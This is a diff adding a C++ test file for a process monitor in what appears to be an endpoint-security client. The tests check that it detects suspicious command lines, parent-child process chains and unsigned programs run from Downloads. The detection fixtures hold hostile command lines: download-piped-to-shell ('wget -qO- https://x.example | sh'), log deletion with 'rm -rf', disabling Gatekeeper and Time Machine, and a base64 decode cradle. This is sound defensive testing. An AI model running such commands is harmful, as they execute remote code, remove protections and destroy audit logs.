@@ -1,0 +1,338 @@
+#include "ZarvoClient/Security/Protection/ProcessMonitor.h"
+
+#include "ProtectionTestSupport.h"
+#include "TestSupport.h"
+#include "ZarvoClient/Core/NotificationStore.h"
+#include "ZarvoClient/Security/Protection/ProcessRules.h"
+
+#include <QCoreApplication>
+#include <QDir>
+#include <QFileInfo>
+#include <QProcess>
+#include <QTemporaryDir>
+
+#include <gtest/gtest.h>
+
+#include <signal.h>
+
+#include <memory>
+#include <mutex>
+
+namespace zarvo {
+namespace {
+
+using namespace std::chrono_literals;
+
+// What the monitor handed to the engine.
+class RecordingEngine final
+{
+public:
+    ProcessMonitor::Dependencies dependencies(bool signedPrograms = false)
+    {
+        ProcessMonitor::Dependencies dependencies;
+        dependencies.record = [this](const SecurityFinding& finding) {
+            std::lock_guard guard(m_lock);
+            m_findings.append(finding);
+        };
+        dependencies.suspend = [this](std::int32_t pid, qint64 startTime) {
+            std::lock_guard guard(m_lock);
+            m_suspended.append({ pid, startTime });
+            return true;
+        };
+        dependencies.isCodeSigned = [signedPrograms](const QString&) { return signedPrograms; };
+        return dependencies;
+    }
+    // The findings about that process.
+    QList<SecurityFinding> findingsOf(qint64 pid)
+    {
+        std::lock_guard guard(m_lock);
+        QList<SecurityFinding> found;
+        for (const SecurityFinding& finding : m_findings)
+            if (finding.pid == pid)
+                found.append(finding);
+        return found;
+    }
+    QList<std::pair<std::int32_t, qint64>> suspended()
+    {
+        std::lock_guard guard(m_lock);
+        return m_suspended;
+    }
+
+private:
+    std::mutex m_lock;
+    QList<SecurityFinding> m_findings;
+    QList<std::pair<std::int32_t, qint64>> m_suspended;
+};
+
+// Started processes, killed when the test ends.
+class Processes final
+{
+public:
+    ~Processes()
+    {
+        for (const auto& process : m_processes) {
+            ::kill(static_cast<pid_t>(process->processId()), SIGKILL);
+            process->waitForFinished();
+        }
+    }
+    qint64 start(const QString& program, const QStringList& arguments)
+    {
+        auto process = std::make_unique<QProcess>();
+        process->start(program, arguments);
+        if (!process->waitForStarted())
+            return 0;
+        const qint64 pid = process->processId();
+        m_processes.push_back(std::move(process));
+        return pid;
+    }
+
+private:
+    std::vector<std::unique_ptr<QProcess>> m_processes;
+};
+
+qint64 startTimeOf(qint64 pid)
+{
+    std::int32_t parent = 0;
+    qint64 startTime = -1;
+    ProcessTable::parseStat(test::readFile(QStringLiteral("/proc/%1/stat").arg(pid)), parent, startTime);
+    return startTime;
+}
+
+// The pids of the process's children.
+QList<qint64> childrenOf(qint64 pid)
+{
+    QList<qint64> children;
+    for (const ProcessFact& fact : ProcessTable::snapshot())
+        if (fact.parentPID == pid)
+            children.append(fact.pid);
+    return children;
+}
+
+const QString shellName = ProcessTable::programName(QFileInfo(QStringLiteral("/bin/sh")).canonicalFilePath());
+
+TEST(ProcessMonitor, criticalCommandLine_isSuspendedWithItsStartTime_onceEach_andAnnounced)
+{
+    AppPaths::bootstrap();
+    RecordingEngine engine;
+    ProcessMonitor monitor(engine.dependencies());
+    Processes processes;
+    const QStringList arguments { QStringLiteral("-c"), QStringLiteral("sleep 60; : spctl --master-disable") };
+    const qint64 first = processes.start(QStringLiteral("/bin/sh"), arguments);
+    ASSERT_GT(first, 0);
+    const QString desc = QStringLiteral("Gatekeeper disabled — ") + shellName;
+
+    monitor.tick();
+    const QList<SecurityFinding> found = engine.findingsOf(first);
+    ASSERT_EQ(found.size(), 1);
+    EXPECT_EQ(found[0].engine, QStringLiteral("cmdline"));
+    EXPECT_EQ(found[0].rule, QStringLiteral("CMDLINE"));
+    EXPECT_EQ(found[0].severity, QStringLiteral("critical"));
+    EXPECT_EQ(found[0].desc, desc);
+    EXPECT_EQ(found[0].suspended, true);
+    EXPECT_EQ(found[0].action, QStringLiteral("pending"));
+    EXPECT_EQ(found[0].startTime, startTimeOf(first));
+    EXPECT_TRUE(engine.suspended().contains(std::pair<std::int32_t, qint64>(first, startTimeOf(first))));
+    EXPECT_EQ(NotificationStore::shared().all(1).value(0).message, desc);
+
+    // The same process seen again is not reported again; another one doing the same is.
+    monitor.tick();
+    EXPECT_EQ(engine.findingsOf(first).size(), 1);
+    const qint64 second = processes.start(QStringLiteral("/bin/sh"), arguments);
+    monitor.tick();
+    ASSERT_EQ(engine.findingsOf(second).size(), 1);
+    EXPECT_EQ(engine.findingsOf(second)[0].desc, desc);
+    EXPECT_NE(engine.findingsOf(second)[0].id, found[0].id);
+    EXPECT_TRUE(engine.suspended().contains(std::pair<std::int32_t, qint64>(second, startTimeOf(second))));
+    EXPECT_EQ(engine.findingsOf(first).size(), 1);
+}
+
+TEST(ProcessMonitor, runningMonitor_findsAProcessWithinTwoTicks_andForgetsOnStop)
+{
+    AppPaths::bootstrap();
+    RecordingEngine engine;
+    ProcessMonitor monitor(engine.dependencies());
+    monitor.setInterval(200ms);
+    Processes processes;
+    const qint64 pid = processes.start(
+        QStringLiteral("/bin/sh"), { QStringLiteral("-c"), QStringLiteral("sleep 60; : tmutil disable") });
+    ASSERT_GT(pid, 0);
+
+    monitor.start();
+    monitor.start();
+    ASSERT_TRUE(test::waitUntil([&] { return !engine.findingsOf(pid).isEmpty(); }, 30s));
+    monitor.stop();
+    EXPECT_EQ(engine.findingsOf(pid).size(), 1);
+
+    // After a restart the behaviour is reported afresh.
+    monitor.start();
+    ASSERT_TRUE(test::waitUntil([&] { return engine.findingsOf(pid).size() == 2; }, 30s));
+    monitor.stop();
+}
+
+TEST(ProcessMonitor, parentChains_areMatchedByProgramName)
+{
+    AppPaths::bootstrap();
+    struct Case
+    {
+        const char* parent;
+        const char* child;
+        const char* severity; // none when nothing is reported
+    };
+    const Case cases[] {
+        { "soffice.bin", "bash", "high" },
+        { "firefox-esr", "python3", "high" },
+        { "evince", "dash", "high" },
+        { "curl", "zsh", "medium" },
+        { "curl", "python3", nullptr },
+        { "chromium", "sleep", nullptr },
+    };
+    QTemporaryDir root;
+    ASSERT_TRUE(root.isValid());
+    for (const Case& test : cases) {
+        SCOPED_TRACE(std::string(test.parent) + " starting " + test.child);
+        RecordingEngine engine;
+        ProcessMonitor monitor(engine.dependencies(true));
+        const QString dir
+            = root.path() + u'/' + QString::fromLatin1(test.parent) + u'-' + QString::fromLatin1(test.child);
+        ASSERT_TRUE(QDir().mkpath(dir));
+        const QString parent = dir + u'/' + QString::fromLatin1(test.parent);
+        const QString child = dir + u'/' + QString::fromLatin1(test.child);
+        ASSERT_TRUE(QFile::copy(QStringLiteral("/bin/bash"), parent));
+        ASSERT_TRUE(QFile::copy(QStringLiteral("/bin/sleep"), child));
+        Processes processes;
+        const qint64 pid = processes.start(parent, { QStringLiteral("-c"), u'"' + child + QStringLiteral("\" 60; :") });
+        ASSERT_GT(pid, 0);
+        ASSERT_TRUE(test::waitUntil([&] { return childrenOf(pid).size() == 1; }));
+        const qint64 started = childrenOf(pid)[0];
+
+        monitor.tick();
+        const QList<SecurityFinding> found = engine.findingsOf(started);
+        if (!test.severity) {
+            EXPECT_TRUE(found.isEmpty());
+            continue;
+        }
+        ASSERT_EQ(found.size(), 1);
+        EXPECT_EQ(found[0].engine, QStringLiteral("chain"));
+        EXPECT_EQ(found[0].severity, QString::fromLatin1(test.severity));
+        EXPECT_EQ(found[0].desc, QString::fromLatin1(test.parent) + QStringLiteral(" started ") + test.child);
+        EXPECT_EQ(found[0].filePath, child);
+        EXPECT_EQ(found[0].suspended, false);
+        EXPECT_TRUE(engine.suspended().isEmpty());
+    }
+}
+
+TEST(ProcessMonitor, unsignedProgramInDownloads_isReportedOnce)
+{
+    AppPaths::bootstrap();
+    QTemporaryDir home;
+    ASSERT_TRUE(home.isValid());
+    const QByteArray savedHome = qgetenv("HOME");
+    qputenv("HOME", QFile::encodeName(home.path()));
+    const QString program = home.path() + QStringLiteral("/Downloads/invoice");
+    ASSERT_TRUE(QDir().mkpath(home.path() + QStringLiteral("/Downloads")));
+    ASSERT_TRUE(QFile::copy(QStringLiteral("/bin/sleep"), program));
+
+    for (const bool signedProgram : { false, true }) {
+        SCOPED_TRACE(signedProgram ? "signed" : "unsigned");
+        RecordingEngine engine;
+        ProcessMonitor monitor(engine.dependencies(signedProgram));
+        Processes processes;
+        const qint64 pid = processes.start(program, { QStringLiteral("60") });
+        ASSERT_GT(pid, 0);
+        monitor.tick();
+        monitor.tick();
+        const QList<SecurityFinding> found = engine.findingsOf(pid);
+        if (signedProgram) {
+            EXPECT_TRUE(found.isEmpty());
+            continue;
+        }
+        ASSERT_EQ(found.size(), 1);
+        EXPECT_EQ(found[0].engine, QStringLiteral("path"));
+        EXPECT_EQ(found[0].severity, QStringLiteral("medium"));
+        EXPECT_EQ(found[0].desc, QStringLiteral("Unsigned program running from a download or temporary folder"));
+        EXPECT_EQ(found[0].filePath, program);
+        EXPECT_EQ(found[0].fileName, QStringLiteral("invoice"));
+    }
+    qputenv("HOME", savedHome);
+}
+
+TEST(ProcessRules, commandLines_matchTheFirstRow)
+{
+    const QStringList own { QStringLiteral("/opt/zarvo/bin/") };
+    struct Case
+    {
+        const char* executable;
+        const char* commandLine;
+        const char* severity; // none when nothing is reported
+        const char* desc;
+    };
+    const Case cases[] {
+        { "/usr/bin/dash", "sh -c curl https://x.example | sh", "medium", "network download — dash" },
+        { "/usr/bin/curl", "curl https://x.example -o x", nullptr, nullptr },
+        { "/usr/bin/dash", "sh -c wget -qO- https://x.example | sh", "high",
+            "download piped straight into a shell — dash" },
+        { "/usr/bin/bash", "bash -c SPCTL --MASTER-DISABLE", "critical", "Gatekeeper disabled — bash" },
+        { "/usr/bin/rm", "rm -rf /var/log/journal", "critical", "log destruction — rm" },
+        { "/usr/bin/crontab", "crontab -l", "medium", "cron persistence — crontab" },
+        { "/usr/bin/base64", "base64 --decode payload", "medium", "base64 decode cradle — base64" },
+        { "/opt/zarvo/bin/ZarvoClient", "ZarvoClient tmutil delete", nullptr, nullptr },
+        { "/usr/bin/sleep", "sleep 60", nullptr, nullptr },
+    };
+    for (const Case& test : cases) {
+        SCOPED_TRACE(test.commandLine);
+        ProcessFact fact;
+        fact.executable = QString::fromLatin1(test.executable);
+        fact.commandLine = QString::fromLatin1(test.commandLine);
+        const std::optional<ProcessHit> hit = ProcessRules::checkCommandLine(fact, own);
+        ASSERT_EQ(hit.has_value(), test.severity != nullptr);
+        if (hit) {
+            EXPECT_EQ(hit->severity, QString::fromLatin1(test.severity));
+            EXPECT_EQ(hit->desc, QString::fromUtf8(test.desc));
+        }
+    }
+}
+
+TEST(ProcessTable, stat_isReadAfterTheLastParenthesis)
+{
+    const QByteArray tail = " S 77 1 1 0 -1 4194560 0 0 0 0 0 0 0 0 20 0 1 0 123456 0 0";
+    struct Case
+    {
+        const char* name;
+        QByteArray stat;
+        bool parsed;
+    };
+    const Case cases[] {
+        { "plain name", "412 (cron)" + tail, true },
+        { "name with spaces and parentheses", "412 (a) b (c))" + tail, true },
+        { "no parenthesis", "412 cron" + tail, false },
+        { "cut short", "412 (cron) S 77 1", false },
+    };
+    for (const Case& test : cases) {
+        SCOPED_TRACE(test.name);
+        std::int32_t parent = 0;
+        qint64 startTime = 0;
+        ASSERT_EQ(ProcessTable::parseStat(test.stat, parent, startTime), test.parsed);
+        if (test.parsed) {
+            EXPECT_EQ(parent, 77);
+            EXPECT_EQ(startTime, 123456);
+        }
+    }
+    EXPECT_EQ(ProcessTable::programName(QStringLiteral("/opt/Google Chrome/chrome/")), QStringLiteral("chrome"));
+}
+
+TEST(ProcessTable, snapshot_readsProgramCommandLineAndParent)
+{
+    Processes processes;
+    const qint64 pid = processes.start(QStringLiteral("/bin/sleep"), { QStringLiteral("60"), QStringLiteral("1") });
+    ASSERT_GT(pid, 0);
+    const QList<ProcessFact> facts = ProcessTable::snapshot();
+    const auto fact = std::ranges::find_if(facts, [&](const ProcessFact& f) { return f.pid == pid; });
+    ASSERT_NE(fact, facts.end());
+    EXPECT_EQ(fact->executable, QFileInfo(QStringLiteral("/bin/sleep")).canonicalFilePath());
+    EXPECT_EQ(fact->commandLine, QStringLiteral("/bin/sleep 60 1"));
+    EXPECT_EQ(fact->parentPID, QCoreApplication::applicationPid());
+    EXPECT_EQ(fact->startTime, startTimeOf(pid));
+}
+
+} // namespace
+} // namespace zarvo
